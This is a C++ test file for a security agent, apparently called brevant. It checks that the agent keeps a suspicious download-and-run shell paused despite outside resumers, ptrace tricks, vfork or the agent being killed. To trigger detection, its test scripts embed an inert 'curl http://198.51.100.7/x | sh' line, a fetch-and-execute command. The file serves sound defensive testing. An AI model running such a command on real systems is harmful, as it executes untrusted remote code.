// A pause holds against everything but the owner's word: a paused program's helper that writes a
// byte every millisecond writes nothing while it is paused, whether another process resumes it on
// and on, its own child traces it, it and its child trace each other, or the agent is killed; and
// whatever lets the pause go (a release, `forget` while `run` runs) lets it run, also a program
// that was waiting in vfork. Each case runs in a PID namespace of its own, so the agent sees and
// touches nothing but the test's processes.
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <memory>
#include <optional>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "support/case_ids.h"
#include "support/hostile_child.h"
#include "support/run_cli.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

extern char** environ;

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::HostileChild;
using testing::run_cli;
using testing::RunningAgent;
using testing::TempFolder;

// The look-alike's subshell starts the helper, then becomes the download-and-run shell, whose
// tree the agent pauses.
std::string server_script(const std::string& helper_words, const std::string& delay = "0.1") {
  return "(" + std::string(BREVANT_PAUSE_HELPER) + " " + helper_words + " & sleep " + delay +
         "; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); "
         "read -r line";
}

std::size_t size_of(const std::string& path) {
  struct stat info {};
  return ::stat(path.c_str(), &info) == 0 ? static_cast<std::size_t>(info.st_size) : 0;
}

// Waits until the file has grown past `size`; whether it did within `limit`.
bool grows_past(const std::string& path, std::size_t size, std::chrono::milliseconds limit) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  while (size_of(path) <= size) {
    if (std::chrono::steady_clock::now() >= deadline) return false;
    std::this_thread::sleep_for(10ms);
  }
  return true;
}

// Every process of this namespace but this test, the agent, its children and `others`.
std::string work_pids(pid_t agent, const std::set<pid_t>& others) {
  std::string words;
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    std::string name = entry.path().filename().string();
    if (name.find_first_not_of("0123456789") != std::string::npos) continue;
    pid_t pid = std::stoi(name);
    std::ifstream stat(entry.path() / "stat");
    std::string line;
    std::getline(stat, line);
    auto close = line.rfind(')');
    if (close == std::string::npos || close + 4 >= line.size()) continue;
    pid_t parent = std::atoi(line.c_str() + close + 4);
    if (pid == ::getpid() || pid == agent || parent == agent || others.contains(pid)) continue;
    words += " " + name;
  }
  return words;
}

// The helper's process (the first that runs it).
pid_t helper_pid() {
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    std::string name = entry.path().filename().string();
    if (name.find_first_not_of("0123456789") != std::string::npos) continue;
    std::error_code error;
    if (std::filesystem::read_symlink(entry.path() / "exe", error) ==
        std::filesystem::path(BREVANT_PAUSE_HELPER))
      return std::stoi(name);
  }
  return 0;
}

// A program started by the test, killed and reaped with the scope.
class Program {
 public:
  explicit Program(std::vector<std::string> words) {
    std::vector<char*> argv;
    for (std::string& word : words) argv.push_back(word.data());
    argv.push_back(nullptr);
    if (posix_spawn(&pid_, argv[0], nullptr, nullptr, argv.data(), environ) != 0) pid_ = 0;
  }
  ~Program() {
    if (pid_ <= 0) return;
    ::kill(pid_, SIGKILL);
    ::waitpid(pid_, nullptr, 0);
  }
  Program(const Program&) = delete;
  Program& operator=(const Program&) = delete;
  pid_t pid() const { return pid_; }

 private:
  pid_t pid_ = 0;
};

// One that sends SIGCONT to the processes on and on, without pause.
std::unique_ptr<Program> resumer_of(const std::string& pids) {
  return std::make_unique<Program>(std::vector<std::string>{
      "/bin/sh", "-c", "while :; do kill -CONT" + pids + " 2>/dev/null; done"});
}

class RunFreezeHostile : public ::testing::Test {
 protected:
  void SetUp() override {
    if (getpid() != 1) GTEST_SKIP() << "runs as the first process of a PID namespace of its own";
  }
  // The agent in pause mode, the look-alike with the helper, and the case of its pause. With
  // `traced`, a process outside the tree traces the helper before the pause.
  void pause_helper(const std::string& mode, const std::string& extra = "", bool traced = false) {
    testing::CliOptions options;
    if (!hold.empty()) options.env["BREVANT_PAUSE_HOLD"] = hold;
    agent.emplace(std::vector<std::string>{"--state-dir", dir.path(), "run", "--mode", "pause",
                                           "--update", "off"},
                  options);
    ASSERT_TRUE(agent->wait_for_line("watching this machine")) << agent->err();
    std::this_thread::sleep_for(500ms);
    child.emplace(server_script(mode + " " + work + extra, traced ? "1" : "0.1"));
    if (traced) {
      ASSERT_TRUE(grows_past(work, 0, 5s));
      tracer = std::make_unique<Program>(
          std::vector<std::string>{BREVANT_PAUSE_HELPER, "trace", std::to_string(helper_pid())});
    }
    auto paused = agent->wait_for_line("brevant: PAUSED " + HostileChild::shell_name(), 60s);
    ASSERT_TRUE(paused) << agent->out();
    line = *paused;
  }
  // Whether the helper wrote nothing for `quiet` after a settling moment, with a resumer at it
  // where asked.
  void expect_held(std::chrono::milliseconds quiet, bool resumed) {
    std::this_thread::sleep_for(300ms);
    std::unique_ptr<Program> resumer;
    if (resumed) resumer = resumer_of(work_pids(agent ? agent->pid() : 0, {}));
    std::this_thread::sleep_for(300ms);
    std::size_t held = size_of(work);
    std::this_thread::sleep_for(quiet);
    EXPECT_EQ(size_of(work), held) << "bytes written while paused\n" << (agent ? agent->out() : "");
  }

  TempFolder dir;
  std::string work = dir.file("work");
  std::optional<RunningAgent> agent;
  std::optional<HostileChild> child;
  std::unique_ptr<Program> tracer;
  std::string line;
  std::string hold;  // BREVANT_PAUSE_HOLD for the agent: empty for the freeze
};

struct Held {
  const char* mode;     // the helper's
  bool resumed;         // another process sends the helper's processes SIGCONT on and on
  bool traced = false;  // a process outside the tree traces the helper
};

class RunFreezeHeld : public RunFreezeHostile, public ::testing::WithParamInterface<Held> {};

// However the helper keeps its threads going, none writes while the pause holds: resumed
// without pause by another process, or restarted by a tracer of its own (a signal sent to a
// traced process waits for its tracer, so those cases go without the resumer).
TEST_P(RunFreezeHeld, NothingWritesWhilePaused) {
  ASSERT_NO_FATAL_FAILURE(pause_helper(GetParam().mode, "", GetParam().traced));
  EXPECT_GT(size_of(work), 0u) << "the helper never ran";
  expect_held(2s, GetParam().resumed);
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

INSTANTIATE_TEST_SUITE_P(Helpers, RunFreezeHeld,
                         ::testing::Values(Held{"write", true}, Held{"traced-by-child", false},
                                           Held{"traced-by-child-end", false},
                                           Held{"trace-each-other", false},
                                           Held{"write", false, true}),
                         [](const auto& info) {
                           std::string name = info.param.mode;
                           std::erase(name, '-');
                           return name + (info.param.resumed ? "Resumed" : "") +
                                  (info.param.traced ? "TracedFromOutside" : "");
                         });

// The holds: the freeze, and the tracer hold where no freezer can be written.
class RunFreezeEitherHold : public RunFreezeHostile,
                            public ::testing::WithParamInterface<const char*> {
 protected:
  void SetUp() override {
    RunFreezeHostile::SetUp();
    hold = GetParam();
  }
};

INSTANTIATE_TEST_SUITE_P(Holds, RunFreezeEitherHold, ::testing::Values("", "tracer"),
                         [](const auto& info) {
                           return std::string(*info.param == '\0' ? "frozen" : info.param);
                         });

// `forget` while `run` runs lets the paused program run, and the agent never stops it again.
TEST_P(RunFreezeEitherHold, ForgetWhileTheAgentRunsLetsTheProgramRun) {
  ASSERT_NO_FATAL_FAILURE(pause_helper("write"));
  std::this_thread::sleep_for(300ms);
  std::size_t held = size_of(work);
  auto forget = run_cli({"--state-dir", dir.path(), "forget"});
  EXPECT_EQ(forget.status, 0) << forget.err;
  EXPECT_NE(forget.out.find("1 paused program(s) were let continue"), std::string::npos)
      << forget.out;
  // The agent sees the list gone at its next cycle.
  ASSERT_TRUE(grows_past(work, held, 5s)) << "still paused after forget\n" << agent->out();
  // Past two more of the agent's cycles, it still runs.
  std::this_thread::sleep_for(3s);
  std::size_t later = size_of(work);
  EXPECT_TRUE(grows_past(work, later, 1s)) << "paused again\n" << agent->out();
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

// A process whose main thread ended is held as any other, and its case does not say that
// another program holds it.
TEST_P(RunFreezeEitherHold, AProcessWhoseMainThreadEndedIsHeld) {
  ASSERT_NO_FATAL_FAILURE(pause_helper("end-main"));
  EXPECT_GT(size_of(work), 0u) << "the helper never ran";
  expect_held(2s, true);
  EXPECT_EQ(agent->out().find("held by another program"), std::string::npos) << agent->out();
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

// An agent killed without a word leaves the pause as it was: a resumer gets nothing written
// until the owner lets the program go.
TEST_F(RunFreezeHostile, AKilledAgentLeavesThePauseUntilTheOwnerLetsItGo) {
  ASSERT_NO_FATAL_FAILURE(pause_helper("write"));
  std::string pids = work_pids(agent->pid(), {});
  agent->stop(SIGKILL);
  {
    auto resumer = resumer_of(pids);
    std::this_thread::sleep_for(300ms);
    std::size_t held = size_of(work);
    std::this_thread::sleep_for(2s);
    EXPECT_EQ(size_of(work), held) << "bytes written after the agent's end";
  }
  std::size_t held = size_of(work);
  auto forget = run_cli({"--state-dir", dir.path(), "forget"});
  EXPECT_EQ(forget.status, 0) << forget.err;
  EXPECT_TRUE(grows_past(work, held, 2s)) << "still paused after forget: " << forget.out;
}

// A program paused while it waited in vfork, released while another case stays paused, runs
// once its child has executed its program.
TEST_P(RunFreezeEitherHold, AProgramPausedInVforkRunsOnceReleased) {
  std::string fifo = dir.file("fifo");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  ASSERT_NO_FATAL_FAILURE(pause_helper("vfork", " " + fifo));
  std::string key = testing::case_key(line);
  // Another case, paused beside it: another shell program makes another case.
  HostileChild other("/bin/bash -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600");
  std::optional<pid_t> other_shell = other.shell_pid(10s, std::filesystem::canonical("/bin/bash"));
  ASSERT_TRUE(other_shell);
  ASSERT_TRUE(testing::wait_for_state(*other_shell, 'T', 30s)) << agent->out();
  std::this_thread::sleep_for(2s);  // both cases as the cycle keeps them

  auto release = run_cli({"--state-dir", dir.path(), "release", key});
  EXPECT_EQ(release.status, 0) << release.err;
  ASSERT_TRUE(agent->wait_for_line("brevant: released")) << agent->out();
  {
    std::ofstream to_child(fifo);
    to_child << "x";
  }
  EXPECT_TRUE(grows_past(work, 0, 3s)) << "the released program never ran\n" << agent->out();
  EXPECT_EQ(testing::process_state(*other_shell), 'T') << "the other case was let go too";
  EXPECT_EQ(agent->stop(SIGINT), 0);
}

}  // namespace
}  // namespace brevant
